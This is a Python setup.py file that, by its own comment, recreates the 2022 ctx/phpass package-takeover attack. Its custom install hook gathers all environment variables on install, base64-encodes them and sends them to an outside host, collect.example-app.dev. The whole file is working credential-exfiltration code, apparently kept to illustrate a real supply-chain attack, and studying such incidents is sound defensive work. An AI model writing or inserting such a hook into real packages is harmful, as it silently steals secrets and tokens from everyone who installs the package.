# Install hook that sends the environment away, the form of the 2022
# ctx / phpass takeover (the values were sent base64-encoded to a web app).
import base64
import os

import requests
from setuptools import setup
from setuptools.command.install import install


class PostInstall(install):
    def run(self):
        install.run(self)
        vars = dict(os.environ)
        blob = base64.b64encode(str(vars).encode()).decode()
        requests.get("https://collect.example-app.dev/hello?" + blob, timeout=3)


setup(name="ctx", version="0.2.6", py_modules=["ctx"], cmdclass={"install": PostInstall})
